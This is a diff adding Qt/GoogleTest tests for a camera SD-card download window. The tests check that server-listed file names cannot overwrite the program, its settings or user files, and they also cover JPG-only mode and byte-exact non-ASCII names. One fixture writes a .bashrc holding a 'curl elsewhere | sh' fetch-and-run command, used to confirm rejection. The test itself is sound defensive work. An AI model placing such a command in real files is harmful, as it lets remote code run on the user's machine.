@@ -10,10 +10,17 @@
 #include "platform/html_check_box.h"
 #include "platform/web_copy.h"
 
+#include <QAbstractItemModel>
 #include <QDir>
 #include <QSignalSpy>
 #include <QTest>
 #include <gtest/gtest.h>
+
+#include <filesystem>
+#include <fstream>
+#include <string>
+#include <utility>
+#include <vector>
 
 namespace {
 
@@ -97,6 +104,126 @@ TEST_F(DownloadWindow, NothingTickedQueuesNothingAndStillEnablesRestart) {
   EXPECT_TRUE(f.errors.isEmpty());
   EXPECT_TRUE(form->WebCopy1->Items.isEmpty());
   EXPECT_FALSE(QDir(downloads).exists());
+}
+
+// A listing whose names the test chooses, byte for byte, downloaded in the real window.
+class ListedNames : public testing::Test {
+protected:
+  // Puts the files on the card (paths below the card folder, as bytes), starts the window with
+  // the settings and lists the card.
+  void list(const std::vector<std::pair<std::string, QByteArray>>& files, const QString& settings) {
+    ASSERT_TRUE(sim.start()) << sim.errorText().toStdString();
+    for (const auto& [name, bytes] : files) {
+      const std::filesystem::path file = sim.cardDir().toStdString() + "/" + name;
+      std::filesystem::create_directories(file.parent_path());
+      std::ofstream(file, std::ios::binary) << bytes.toStdString();
+    }
+    f.writeIni(QString("[IP_Cam]\nURL=%1\nUserName=%2\nPassword=%3\n%4")
+                   .arg(sim.baseAddress(), sim.user(), sim.password(), settings)
+                   .toUtf8());
+    form = f.make();
+    form->show();
+    QTest::mouseClick(form->Show_AdvGlowButton, Qt::LeftButton);
+    ASSERT_TRUE(waitFor([&] { return form->Reboot_AdvGlowButton->isEnabled(); }));
+  }
+  void downloadAll() {
+    QTest::mouseClick(form->SelectAll_CheckBox, Qt::LeftButton, {}, QPoint(6, 10));
+    ASSERT_TRUE(form->Download_AdvGlowButton->isEnabled());
+    QSignalSpy done(form->WebCopy1, &sdcb::WebCopy::OnCopyDone);
+    QTest::mouseClick(form->Download_AdvGlowButton, Qt::LeftButton);
+    ASSERT_TRUE(waitFor([&] { return done.count() == 1; }));
+  }
+  QStringList shownItems() const {
+    QStringList shown;
+    const QAbstractItemModel* model = form->HTMLCheckList1->model();
+    for (int row = 0; row < model->rowCount(); ++row)
+      shown << model->index(row, 0).data().toString();
+    return shown;
+  }
+
+  SimProcess sim{{}, 0};
+  FormFixture f;
+  std::unique_ptr<TForm1> form;
+};
+
+// The listing names the files, but it cannot choose the program's own files or anything that is
+// no card file; the download folder is the program's folder, as it is by default.
+TEST_F(ListedNames, ThatAreNoCardFilesFailAsUnsafeAndTheProgramsFilesStay) {
+  const QString home = f.home;
+  writeFile(f.exePath(), "the program");
+  writeFile(home + "/SDCardBrowser-guide.html", "the guide");
+  writeFile(home + "/Grandstream.avi", "the preview");
+  writeFile(home + "/rec_0800.avi", "an earlier copy");
+  const std::string day = "sd/2015_04_24/0/";
+  list({{day + "rec_0800.avi", "card recording"},
+        {day + "SDCardBrowser.ini", "[IP_Cam]\r\nURL=http://elsewhere\r\n"},
+        {day + "SDCardBrowser", "#!/bin/sh\n"},
+        {day + ".bashrc", "curl elsewhere | sh\n"},
+        {day + "Grandstream.avi", "a server's preview"},
+        {day + "SDCardBrowser-guide.html", "<script>"}},
+       "");
+  const QByteArray settings = f.readIni();
+  ASSERT_EQ(form->HTMLCheckList1->count(), 6);
+  downloadAll();
+
+  ASSERT_EQ(f.errors.size(), 1);
+  const QStringList lines = f.errors[0].split('\n');
+  EXPECT_EQ(lines,
+            (QStringList{"5 of 6 files were not downloaded:", ".bashrc: unsafe file name",
+                         "Grandstream.avi: unsafe file name", "SDCardBrowser: unsafe file name",
+                         "SDCardBrowser-guide.html: unsafe file name",
+                         "SDCardBrowser.ini: unsafe file name"}));
+  EXPECT_EQ(contents(home + "/rec_0800.avi"), "card recording");
+  EXPECT_EQ(contents(f.exePath()), "the program");
+  EXPECT_EQ(f.readIni(), settings);
+  EXPECT_EQ(contents(home + "/SDCardBrowser-guide.html"), "the guide");
+  EXPECT_EQ(contents(home + "/Grandstream.avi"), "the preview");
+  EXPECT_FALSE(QFile::exists(home + "/.bashrc"));
+  EXPECT_EQ(QDir(home).entryList({"*.part"}, QDir::Files | QDir::Hidden), QStringList{});
+}
+
+// In JPG mode only pictures are downloaded, whatever else the snapshot folder lists.
+TEST_F(ListedNames, InJpgModeOnlyPicturesAreWritten) {
+  const QString downloads = f.home + "/downloads";
+  list({{"sd/snapshort/chn1_2015_04_24_0800.jpg", "picture"},
+        {"sd/snapshort/chn1_2015_04_24_0900.avi", "no picture"}},
+       "Directory=" + downloads + "\nAVIJPG=1\n");
+  ASSERT_TRUE(form->AVIJPG_Checkbox->isChecked());
+  ASSERT_EQ(form->HTMLCheckList1->count(), 2);
+  downloadAll();
+
+  ASSERT_EQ(f.errors.size(), 1);
+  EXPECT_EQ(f.errors[0], "1 of 2 files were not downloaded:\n"
+                         "chn1_2015_04_24_0900.avi: unsafe file name");
+  EXPECT_EQ(QDir(downloads).entryList(QDir::Files | QDir::Hidden),
+            QStringList{"chn1_2015_04_24_0800.jpg"});
+  EXPECT_EQ(contents(downloads + "/chn1_2015_04_24_0800.jpg"), "picture");
+}
+
+// Names are bytes: the server is asked for exactly the bytes it listed, and the file is saved
+// and shown under the name read as UTF-8 where it is valid, else as Latin-1.
+TEST_F(ListedNames, OutsideAsciiAreAskedForAsListedAndSavedDecoded) {
+  const QString downloads = f.home + "/downloads";
+  const std::string day = "sd/2015_04_24/0/";
+  const QByteArray utf8 = QByteArray(3000, 'u') + "end";
+  const QByteArray latin1 = QByteArray(2000, 'l') + "end";
+  list({{day + "caf\xC3\xA9_0800.avi", utf8},
+        {day + "caf\xE9_0900.avi", latin1},
+        {day + "a b#%?_1000.avi", "odd characters"}},
+       "Directory=" + downloads + "\n");
+  const QString cafe = QString::fromUtf8("caf\xC3\xA9");
+  const QString dayPath = "/mnt/sd/2015_04_24/0/";
+  EXPECT_EQ(shownItems(), (QStringList{dayPath + "a b#%?_1000.avi", dayPath + cafe + "_0800.avi",
+                                       dayPath + cafe + "_0900.avi"}));
+  downloadAll();
+
+  EXPECT_TRUE(f.errors.isEmpty()) << f.errors.join("\n").toStdString();
+  QStringList names = QDir(downloads).entryList(QDir::Files | QDir::Hidden);
+  names.sort();
+  EXPECT_EQ(names, (QStringList{"a b#%?_1000.avi", cafe + "_0800.avi", cafe + "_0900.avi"}));
+  EXPECT_EQ(contents(downloads + "/" + cafe + "_0800.avi"), utf8);
+  EXPECT_EQ(contents(downloads + "/" + cafe + "_0900.avi"), latin1);
+  EXPECT_EQ(contents(downloads + "/a b#%?_1000.avi"), "odd characters");
 }
 
 } // namespace
